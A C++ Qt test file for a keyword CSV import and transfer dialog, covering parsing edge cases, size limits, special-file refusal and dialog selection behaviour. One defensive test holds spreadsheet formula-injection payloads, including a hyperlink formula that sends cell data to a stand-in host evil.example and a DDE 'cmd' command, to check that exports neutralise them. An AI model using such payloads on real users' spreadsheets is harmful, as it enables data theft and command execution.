#include "dialog_test_kit.h"
#include "system/extensions/itunes_countries.h"

#include "resources/widgets/dialogs/import_csv_dialog.h"
#include "resources/widgets/dialogs/import_csv_view.h"
#include "resources/widgets/dialogs/keyword_csv_import.h"
#include "resources/widgets/dialogs/transfer_keywords_dialog.h"
#include "resources/widgets/dialogs/transfer_keywords_view.h"
#include "services/export/csv_writer.h"
#include "support/await.h"

#include <QLabel>
#include <QTemporaryDir>

#include <sys/stat.h>

using namespace dialogtest;

Q_DECLARE_METATYPE(std::optional<QStringList>)

class TestImportCsv : public QObject {
    Q_OBJECT
private:
    std::unique_ptr<QWidget> m_window;
    QTemporaryDir m_dir;
    QHash<QString, QStringList> m_tracked;

    QString write(const QString &name, const QByteArray &bytes)
    {
        const QString path = m_dir.filePath(name);
        QFile file(path);
        file.open(QIODevice::WriteOnly);
        file.write(bytes);
        return path;
    }

private slots:
    void initTestCase()
    {
        Q_INIT_RESOURCE(assets);
        useEnglish();
        BlurDialogLayer::fadeMs = 0;
        QVERIFY(m_dir.isValid());
    }
    void init()
    {
        m_tracked = {{"us", {"photo editor", "notes"}}, {"de", {"notes"}}};
        DialogServices s = emptyServices();
        s.keywordsForApplication = [this](QString, QString country) { return m_tracked.value(country); };
        DialogServices::setCurrent(s);
        m_window = std::make_unique<QWidget>();
        m_window->resize(1200, 800);
        m_window->show();
        QVERIFY(QTest::qWaitForWindowExposed(m_window.get()));
    }
    void cleanup() { m_window.reset(); }

    void readsTheKeywordColumn_data()
    {
        QTest::addColumn<QByteArray>("bytes");
        QTest::addColumn<QStringList>("keywords");
        QTest::addColumn<QString>("error");
        QTest::newRow("header case, trailing blank, repeats")
            << QByteArray("Name,KEYWORD \nx,Photo Editor\ny,photo editor\nz,\n") << QStringList{"photo editor"} << "";
        QTest::newRow("bom and cr lf") << QByteArray("\xEF\xBB\xBFkeyword\r\nb\r\na\r\n") << QStringList{"a", "b"} << "";
        QTest::newRow("lone cr") << QByteArray("keyword\rb\ra") << QStringList{"a", "b"} << "";
        QTest::newRow("numbers stay text") << QByteArray("keyword\n007\n\"007\"\n1.50\n1e3\n0x10\n-0\n")
                                           << QStringList{"-0", "007", "0x10", "1.50", "1e3"} << "";
        QTest::newRow("controls and bidi removed")
            << (QByteArray("keyword\nfoo") + '\0' + QByteArray("bar\n\abell\nabc\xE2\x80\xAEtxt\n\xE2\x80\x8Bzw\nk\xE2\x80\x8C\xD8\xB4\n"))
            << QStringList{"abctxt", "bell", "foobar", "k\u200C\u0634", "zw"} << "";
        QTest::newRow("longest keyword") << (QByteArray("keyword\n") + QByteArray(KeywordCsvImport::kMaxKeywordChars, 'a'))
                                         << QStringList{QString(KeywordCsvImport::kMaxKeywordChars, 'a')} << "";
        QTest::newRow("keyword too long") << (QByteArray("keyword\nok\n") + QByteArray(KeywordCsvImport::kMaxKeywordChars + 1, 'a'))
                                          << QStringList{} << "import_error_keyword_too_long";
        QByteArray most("keyword\n");
        for (int i = 0; i < KeywordCsvImport::kMaxKeywords; ++i) most += "k" + QByteArray::number(i) + "\nK" + QByteArray::number(i) + "\n";
        QTest::newRow("most keywords, repeats not counted") << most << QStringList{} << "";
        QTest::newRow("too many keywords") << (most + "one more\n") << QStringList{} << "import_error_too_many_keywords";
        QTest::newRow("quoted comma and line") << QByteArray("keyword,n\n\"a, b\",1\n\"c\nd\",2\n")
                                               << QStringList{"a, b", "c d"} << "";
        QTest::newRow("keywords header") << QByteArray("Keywords\nx\n") << QStringList{}
                                         << "import_error_no_keyword_column";
        QTest::newRow("empty file") << QByteArray() << QStringList{} << "import_error_empty";
        QTest::newRow("no keyword cells") << QByteArray("keyword,n\n,1\n  ,2\n") << QStringList{}
                                          << "import_error_no_keywords";
        QTest::newRow("latin-1 bytes") << QByteArray("keyword\ncaf\xE9\n") << QStringList{}
                                       << "import_error_invalid_format";
    }
    void readsTheKeywordColumn()
    {
        QFETCH(QByteArray, bytes);
        QFETCH(QStringList, keywords);
        QFETCH(QString, error);
        const KeywordCsvImport::Outcome outcome = KeywordCsvImport::fromBytes(bytes);
        QCOMPARE(outcome.errorKey, error);
        if (QByteArray(QTest::currentDataTag()).startsWith("most keywords")) {
            QCOMPARE(outcome.keywords.size(), KeywordCsvImport::kMaxKeywords);
        } else {
            QCOMPARE(outcome.keywords, keywords);
        }
    }

    // Cells a spreadsheet would run as formulas are written with a leading apostrophe, numbers
    // stay numbers, and the import reads the keywords back as they were.
    void formulaCellsRoundTrip_data()
    {
        QTest::addColumn<QString>("keyword");
        QTest::addColumn<QString>("written");
        QTest::newRow("=") << QString("=hyperlink(\"http://evil.example/?\"&a1,\"click\")")
                           << QString("\"'=hyperlink(\"\"http://evil.example/?\"\"&a1,\"\"click\"\")\"");
        QTest::newRow("+") << "+cmd|' /c calc'!a0" << "'+cmd|' /c calc'!a0";
        QTest::newRow("- with more") << "-2+3+cmd" << "'-2+3+cmd";
        QTest::newRow("@") << "@sum(1+1)*cmd" << "'@sum(1+1)*cmd";
        QTest::newRow("negative number") << "-3" << "-3";
        QTest::newRow("signed decimal") << "+1.5" << "+1.5";
        QTest::newRow("apostrophe of its own") << "'=x" << "''=x";
        QTest::newRow("apostrophe before text") << "'quoted" << "'quoted";
        QTest::newRow("plain") << "photo editor" << "photo editor";
    }
    void formulaCellsRoundTrip()
    {
        QFETCH(QString, keyword);
        QFETCH(QString, written);
        CsvWriter writer;
        writer.addRecord({"Keyword", "Change"});
        writer.addRecord({keyword, "-4"});
        QCOMPARE(writer.text(), "Keyword,Change\r\n" + written + ",-4");
        QCOMPARE(CsvWriter::encodeField("\t=1+1"), QString("'\t=1+1"));
        const KeywordCsvImport::Outcome read = KeywordCsvImport::fromBytes(writer.text().toUtf8());
        QCOMPARE(read.errorKey, QString());
        QCOMPARE(read.keywords, QStringList{keyword});
    }

    // A pipe or a device named like a CSV file is refused at once, without blocking on it or
    // reading without end; the refusal names the limits where there are any.
    void specialFilesAreRefused()
    {
        const QString fifo = m_dir.filePath("pipe.csv");
        QCOMPARE(::mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
        QCOMPARE(KeywordCsvImport::fromFile(fifo).errorKey, QString("import_error_invalid_format"));
        const QString zero = m_dir.filePath("zero.csv");
        QVERIFY(QFile::link(QStringLiteral("/dev/zero"), zero));
        QCOMPARE(KeywordCsvImport::fromFile(zero).errorKey, QString("import_error_invalid_format"));
        QVERIFY(KeywordCsvImport::errorText("import_error_too_many_keywords").contains("1,000"));
    }

    void aFileOverTheCapIsRefusedUnread()
    {
        const QString path = m_dir.filePath("huge.csv");
        QFile file(path);
        QVERIFY(file.open(QIODevice::WriteOnly));
        QVERIFY(file.resize(KeywordCsvImport::kMaxFileBytes + 1));
        file.close();
        QCOMPARE(KeywordCsvImport::fromFile(path).errorKey, QString("import_error_invalid_format"));
    }

    void loadsPreselectsAndReturnsTheTicks()
    {
        auto task = ImportCsvDialog::show(m_window.get(), "app-1", "us", 240);
        auto *dialog = findDialog<ImportCsvDialog>(m_window.get());
        QVERIFY(dialog);
        ImportCsvView *view = dialog->view();
        // Only the first dropped file counts, and its name must end in ".csv" exactly.
        view->dropPaths({write("report.CSV", "keyword\na\n"), write("b.csv", "keyword\nb\n")});
        QVERIFY(view->errorText().has_value());
        QVERIFY(view->keywords().isEmpty());
        view->dropPaths({write("keywords.csv", "keyword\nnotes\nzen\nalpha\nphoto editor\n"), write("c.csv", "")});
        QTRY_COMPARE(view->keywords(), (QStringList{"alpha", "notes", "photo editor", "zen"}));
        QCOMPARE(view->fileName(), std::optional<QString>("keywords.csv"));
        QCOMPARE(view->selectedKeywords(), (QStringList{"alpha", "zen"}));
        auto *list = dialog->findChild<TickListView *>("keywords");
        clickRow(list, "notes"); // tracked: cannot be ticked
        clickRow(list, "alpha");
        QCOMPARE(view->selectedKeywords(), QStringList{"zen"});
        clickRow(list, "alpha");
        QCOMPARE(dialog->findChild<QLabel *>("selectedCount")->text(), QString("2 / 2"));
        click(dialog->findChild<QWidget *>("main"));
        QCOMPARE(testkit::await(std::move(task)), std::optional<QStringList>(QStringList{"zen", "alpha"}));
    }

    void allTrackedKeepsTheImportDisabled()
    {
        auto task = ImportCsvDialog::show(m_window.get(), "app-1", "us", 0);
        auto *dialog = findDialog<ImportCsvDialog>(m_window.get());
        testkit::await(dialog->view()->loadFile(write("tracked.csv", "keyword\nNotes\n")));
        QCOMPARE(dialog->findChild<QLabel *>("selectedCount")->text(), QString("0 / 0"));
        QVERIFY(!isEnabledButton(dialog->findChild<QWidget *>("main")));
        click(dialog->findChild<QWidget *>("selectAll"));
        QVERIFY(dialog->view()->selectedKeywords().isEmpty());
    }

    void transferCopiesTicksInOrder()
    {
        m_tracked = {{"us", {"notes", "zen", "alpha"}}, {"de", {"zen"}}, {"fr", {}}};
        Application::Fields fields;
        fields.id = "app-1";
        fields.countries = {"us", "de", "fr"};
        auto task = TransferKeywordsDialog::show(m_window.get(), Application(fields), "de", 240);
        auto *dialog = findDialog<TransferKeywordsDialog>(m_window.get());
        TransferKeywordsView *view = dialog->view();
        QCOMPARE(view->otherCountries(), (QStringList{"us", "fr"}));
        QVERIFY(!isEnabledButton(dialog->findChild<QWidget *>("transfer")));
        auto *source = dialog->findChild<LiquidGlassDropdown *>("source");
        chooseEntry(source, 0);
        QTRY_COMPARE(view->keywords(), (QStringList{"alpha", "notes", "zen"}));
        QCOMPARE(source->label(), countryFlag("us") + " " + countryShortName("us"));
        auto *list = dialog->findChild<TickListView *>("keywords");
        clickRow(list, "notes");
        clickRow(list, "zen"); // tracked in the target
        clickRow(list, "alpha");
        QCOMPARE(view->selectedKeywords(), (QStringList{"notes", "alpha"}));
        chooseEntry(source, 1);
        QTRY_VERIFY(view->selectedKeywords().isEmpty()); // another source empties the selection
        chooseEntry(source, 0);
        QTRY_COMPARE(view->keywords().size(), 3);
        click(dialog->findChild<QWidget *>("selectAll"));
        clickRow(list, "alpha");
        clickRow(list, "alpha");
        click(dialog->findChild<QWidget *>("transfer"));
        QCOMPARE(testkit::await(std::move(task)), std::optional<QStringList>(QStringList{"notes", "alpha"}));
    }

    void transferWithoutOtherCountriesShowsThePrompt()
    {
        Application::Fields fields;
        fields.id = "app-1";
        fields.countries = {"de"};
        auto task = TransferKeywordsDialog::show(m_window.get(), Application(fields), "de", 0);
        auto *dialog = findDialog<TransferKeywordsDialog>(m_window.get());
        QVERIFY(dialog->findChild<QLabel *>("prompt")->isVisible());
        QVERIFY(dialog->view()->otherCountries().isEmpty());
        click(dialog->findChild<QWidget *>("cancel"));
        QCOMPARE(testkit::await(std::move(task)), std::optional<QStringList>());
    }
};

QTEST_MAIN(TestImportCsv)
#include "tst_import_csv.moc"
